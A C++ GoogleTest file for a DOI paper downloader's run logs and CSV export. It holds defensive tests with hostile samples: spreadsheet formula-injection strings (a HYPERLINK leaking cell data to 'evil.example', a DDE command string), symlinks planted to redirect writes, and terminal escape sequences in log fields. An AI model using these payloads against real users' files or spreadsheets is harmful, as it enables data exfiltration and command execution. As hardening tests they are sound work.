#include "engine/exports.h"
#include "engine/run_log.h"
#include "support/files.h"
#include "support/temp_settings.h"
#include "support/test_utils.h"
#include "text.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QFileInfo>

#include <sys/stat.h>

using namespace vellumark;
using vellumark::test::read_all;
using vellumark::test::TempWorkspace;
using vellumark::test::write_file;

namespace {

DownloadResult ok_result() {
    DownloadResult r;
    r.doi = "10.1000/182";
    r.title = "Café, a study";
    r.success = true;
    r.source = "Semantic Scholar";
    r.path = "/out/10.1000_182.pdf";
    r.attempts = {{"Unpaywall", "FAIL", "no PDF"},
                  {"Semantic Scholar", "OK", "10.1000_182.pdf"},
                  {"never", "FAIL", "after the first OK"}};
    return r;
}

DownloadResult failed_result() {
    DownloadResult r;
    r.doi = "10.1000/bad";
    r.error = "All sources exhausted";
    r.attempts = {{"", "", ""}, {"DOAJ", "ERROR", "timeout"}};
    return r;
}

DownloadResult unresolved_result() {
    DownloadResult r;
    r.doi = "a title, \"quoted\"";
    r.error = "Title not found in CrossRef: a title, \"quoted\"";
    return r;
}

const QByteArray RULE70(70, '=');

} // namespace

TEST(RunLogFormat, HeadersAndNamesCarryTheStartTime) {
    const QDateTime start(QDate(2024, 3, 7), QTime(9, 5, 2));
    const QString stamp = log_time_stamp(start);
    EXPECT_EQ(stamp, "20240307_090502");
    EXPECT_EQ(run_log_name(RunKind::Download, stamp), "download_20240307_090502.log");
    EXPECT_EQ(run_log_name(RunKind::Retry, stamp), "retry_20240307_090502.log");
    EXPECT_EQ(run_log_header(RunKind::Download, stamp),
              "Vellumark Log - 20240307_090502\n" + QByteArray(60, '-') + "\n");
    EXPECT_EQ(run_log_header(RunKind::Retry, stamp),
              "Vellumark Retry Log - 20240307_090502\n" + QByteArray(60, '-') + "\n");
}

TEST(RunLogFormat, BlocksByteForByte) {
    EXPECT_EQ(run_log_block(ok_result()),
              "\n" + RULE70 +
                  "\n"
                  "[OK] DOI: 10.1000/182\n"
                  "Title: Caf\xc3\xa9, a study\n"
                  "Result: 10.1000_182.pdf\n"
                  "\n"
                  "Attempted sources:\n"
                  "  \xe2\x80\xa2 Unpaywall: FAIL - no PDF\n"
                  "  \xe2\x80\xa2 Semantic Scholar: OK - 10.1000_182.pdf\n" +
                  RULE70 + "\n");
    EXPECT_EQ(run_log_block(failed_result()), "\n" + RULE70 +
                                                  "\n"
                                                  "[FAIL] DOI: 10.1000/bad\n"
                                                  "Result: All sources exhausted\n"
                                                  "\n"
                                                  "Attempted sources:\n"
                                                  "  \xe2\x80\xa2 Unknown: UNKNOWN\n"
                                                  "  \xe2\x80\xa2 DOAJ: ERROR - timeout\n" +
                                                  RULE70 + "\n");
    EXPECT_EQ(run_log_block(unresolved_result()),
              "\n" + RULE70 +
                  "\n"
                  "[FAIL] DOI: a title, \"quoted\"\n"
                  "Result: Title not found in CrossRef: a title, \"quoted\"\n" +
                  RULE70 + "\n");
}

TEST(RunLogFile, CreatedWithHeaderThenAppendedPerResult) {
    TempWorkspace ws;
    const QString out = ws.path("deep/out");
    const QDateTime start(QDate(2025, 12, 31), QTime(23, 59, 59));
    const QString earlier = QDir(out).filePath("logs/download_20251231_235959.log");
    write_file(earlier, "an earlier run of the same second\n");

    const CreatedRunLog log = create_run_log(out, RunKind::Download, start);
    ASSERT_TRUE(log.error.isEmpty()) << log.error.toStdString();
    EXPECT_EQ(log.path, QDir(out).filePath("logs/download_20251231_235959 (2).log"));
    EXPECT_EQ(log.provenance, QDir(out).filePath("logs/download_20251231_235959 (2).jsonl"));
    EXPECT_EQ(read_all(earlier), "an earlier run of the same second\n");
    EXPECT_EQ(read_all(log.path), run_log_header(RunKind::Download, "20251231_235959"));
    EXPECT_EQ(read_all(log.provenance), "");

    ASSERT_TRUE(append_run_log(log.path, ok_result()));
    ASSERT_TRUE(append_run_log(log.path, failed_result()));
    EXPECT_EQ(read_all(log.path), run_log_header(RunKind::Download, "20251231_235959") +
                                      run_log_block(ok_result()) + run_log_block(failed_result()));

    const CreatedRunLog retry = create_run_log(out, RunKind::Retry, start);
    EXPECT_EQ(QFileInfo(retry.path).fileName(), "retry_20251231_235959.log");
    EXPECT_EQ(read_all(retry.path), run_log_header(RunKind::Retry, "20251231_235959"));
}

TEST(RunLogFile, FailuresAreReportedNotThrown) {
    TempWorkspace ws;
    const QString blocker = ws.path("file");
    write_file(blocker, {});
    const CreatedRunLog log =
        create_run_log(blocker, RunKind::Download, QDateTime::currentDateTime());
    EXPECT_TRUE(log.path.isEmpty());
    EXPECT_FALSE(log.error.isEmpty());
    EXPECT_FALSE(append_run_log(ws.path("file/inside.log"), ok_result()));
}

TEST(CsvExport, FiveFieldsQuotedOnlyWhenNeededWithCrLf) {
    DownloadResult comma_path = ok_result();
    comma_path.path = "/out/a,b/10.1000_182.pdf";
    comma_path.doi = "10.1000/\xe2\x82\xac";
    DownloadResult line_break = failed_result();
    line_break.error = "two\nlines";
    EXPECT_EQ(csv_export({ok_result(), comma_path, unresolved_result(), line_break}),
              "doi,success,source,path,error\r\n"
              "10.1000/182,True,Semantic Scholar,/out/10.1000_182.pdf,\r\n"
              "10.1000/\xe2\x82\xac,True,Semantic Scholar,\"/out/a,b/10.1000_182.pdf\",\r\n"
              "\"a title, \"\"quoted\"\"\",False,,,"
              "\"Title not found in CrossRef: a title, \"\"quoted\"\"\"\r\n"
              "10.1000/bad,False,,,\"two\nlines\"\r\n");
    EXPECT_EQ(csv_export({}), "doi,success,source,path,error\r\n");
}

TEST(FailedDoiList, OnlyFailuresOnePerLine) {
    EXPECT_EQ(failed_doi_list({ok_result(), failed_result(), unresolved_result()}),
              "10.1000/bad\na title, \"quoted\"\n");
    EXPECT_EQ(failed_doi_list({ok_result()}), "");
}

TEST(ExportFiles, WrittenWholeAndReplaced) {
    TempWorkspace ws;
    const QString csv = ws.path("results.csv");
    const QString list = ws.path("failed.txt");
    ASSERT_EQ(write_whole_file(csv, "old content that is longer than the new one"), "");
    EXPECT_EQ(write_csv_export(csv, {failed_result()}), "");
    EXPECT_EQ(read_all(csv), csv_export({failed_result()}));
    EXPECT_FALSE(read_all(csv).startsWith("\xef\xbb\xbf"));
    EXPECT_EQ(write_failed_doi_list(list, {failed_result()}), "");
    EXPECT_EQ(read_all(list), "10.1000/bad\n");
    EXPECT_NE(write_csv_export(ws.path("missing/dir/x.csv"), {}), "");
}

// Another user of a shared output folder plants links where the next run's files will be.
TEST(RunLogFile, NeverWrittenThroughALinkAndTheFolderIsTheOwnersAlone) {
    TempWorkspace ws;
    const QString out = ws.path("shared/out");
    const QString logs = QDir(out).filePath("logs");
    ASSERT_TRUE(QDir().mkpath(logs));
    ASSERT_TRUE(QFile::setPermissions(logs, QFile::Permissions(0x7777)));
    const QString victim = ws.path("victim.txt");
    const QString victim_record = ws.path("victim_record.txt");
    write_file(victim, "the user's own file\n");
    write_file(victim_record, "another file of the user\n");
    const QDateTime start(QDate(2026, 1, 2), QTime(3, 4, 5));
    ASSERT_TRUE(QFile::link(victim, QDir(logs).filePath("download_20260102_030405.log")));
    ASSERT_TRUE(
        QFile::link(victim_record, QDir(logs).filePath("download_20260102_030405 (2).jsonl")));

    const CreatedRunLog log = create_run_log(out, RunKind::Download, start);
    ASSERT_EQ(log.error, "");
    EXPECT_EQ(QFileInfo(log.path).fileName(), "download_20260102_030405 (3).log");
    EXPECT_EQ(QFileInfo(log.provenance).fileName(), "download_20260102_030405 (3).jsonl");
    EXPECT_FALSE(QFileInfo(log.path).isSymLink());
    EXPECT_FALSE(QFileInfo(log.provenance).isSymLink());
    EXPECT_FALSE(QFileInfo::exists(QDir(logs).filePath("download_20260102_030405 (2).log")))
        << "the half of a pair that could not be made is not left behind";
    ASSERT_TRUE(append_run_log(log.path, ok_result()));
    EXPECT_EQ(read_all(victim), "the user's own file\n");
    EXPECT_EQ(read_all(victim_record), "another file of the user\n");

    // A link planted after the file was made is not followed by the next append either.
    ASSERT_TRUE(QFile::remove(log.path));
    ASSERT_TRUE(QFile::link(victim, log.path));
    EXPECT_FALSE(append_run_log(log.path, ok_result()));
    EXPECT_EQ(read_all(victim), "the user's own file\n");

    struct stat folder {};
    ASSERT_EQ(::stat(QFile::encodeName(logs).constData(), &folder), 0);
    EXPECT_EQ(folder.st_mode & 07777, 0700u);
}

TEST(CsvExport, CellsThatASpreadsheetWouldRunAsFormulasAreDefused) {
    const QStringList hostile = {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
                                 "+1+cmd|' /C calc'!A0",
                                 "-2+3",
                                 "@SUM(A1:A9)",
                                 "\t=1+1",
                                 "\r=1+1"};
    QList<DownloadResult> results;
    for (const QString& line : hostile) {
        DownloadResult r;
        r.doi = line;
        r.error = line;
        results << r;
    }
    TempWorkspace ws;
    const QString csv = ws.path("results.csv");
    ASSERT_EQ(write_csv_export(csv, results), "");

    // Read back the way a spreadsheet splits it: rows at CR LF outside quotes, cells at commas.
    const QString text = QString::fromUtf8(read_all(csv));
    QList<QStringList> rows{{}};
    QString cell;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted && c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
            cell += '"';
            ++i;
        } else if (c == '"') {
            quoted = !quoted;
        } else if (!quoted && c == ',') {
            rows.last() << cell;
            cell.clear();
        } else if (!quoted && c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            rows.last() << cell;
            cell.clear();
            rows << QStringList();
            ++i;
        } else {
            cell += c;
        }
    }
    rows.removeLast(); // after the last CR LF
    ASSERT_EQ(rows.size(), hostile.size() + 1);
    EXPECT_EQ(rows[0], QStringList({"doi", "success", "source", "path", "error"}));
    for (qsizetype i = 0; i < hostile.size(); ++i)
        EXPECT_EQ(rows[i + 1], QStringList({"'" + hostile[i], "False", "", "", "'" + hostile[i]}))
            << hostile[i].toStdString();
}

TEST(ExportFiles, AGivenPathIsNotWrittenThroughALinkAChosenOneIs) {
    TempWorkspace ws;
    const QString victim = ws.path("victim.txt");
    write_file(victim, "keep me\n");
    const QString csv = ws.path("results.csv");
    const QString list = ws.path("failed.txt");
    ASSERT_TRUE(QFile::link(victim, csv));
    ASSERT_TRUE(QFile::link(victim, list));

    EXPECT_NE(write_csv_export(csv, {failed_result()}), "");
    EXPECT_NE(write_failed_doi_list(list, {failed_result()}), "");
    EXPECT_EQ(read_all(victim), "keep me\n");

    // Picked in a file dialog, the link is the user's own choice of file.
    EXPECT_EQ(write_csv_export(csv, {failed_result()}, ExportPath::ChosenInDialog), "");
    EXPECT_EQ(read_all(victim), csv_export({failed_result()}));
}

TEST(RunLogFormat, ControlCharactersFromAnswersDoNotReachTheFile) {
    DownloadResult r = failed_result();
    r.doi = "10.1000/x";
    r.title = "Title\x1b]0;owned\x07\nInjected: line";
    r.error = "All sources exhausted\r";
    r.attempts = {{"Plug\x1b[2Jin", "FAIL",
                   QStringLiteral("reason") + QChar(0) + QStringLiteral("with\u009b NUL")}};
    const QString block = QString::fromUtf8(run_log_block(r));
    EXPECT_TRUE(block.contains("Title: Title]0;ownedInjected: line\n"));
    EXPECT_TRUE(block.contains("Result: All sources exhausted\n"));
    EXPECT_TRUE(block.contains("  • Plug[2Jin: FAIL - reasonwith NUL\n"));
    for (const QChar c : block)
        EXPECT_TRUE(c == '\n' || !is_control_character(c)) << int(c.unicode());
}
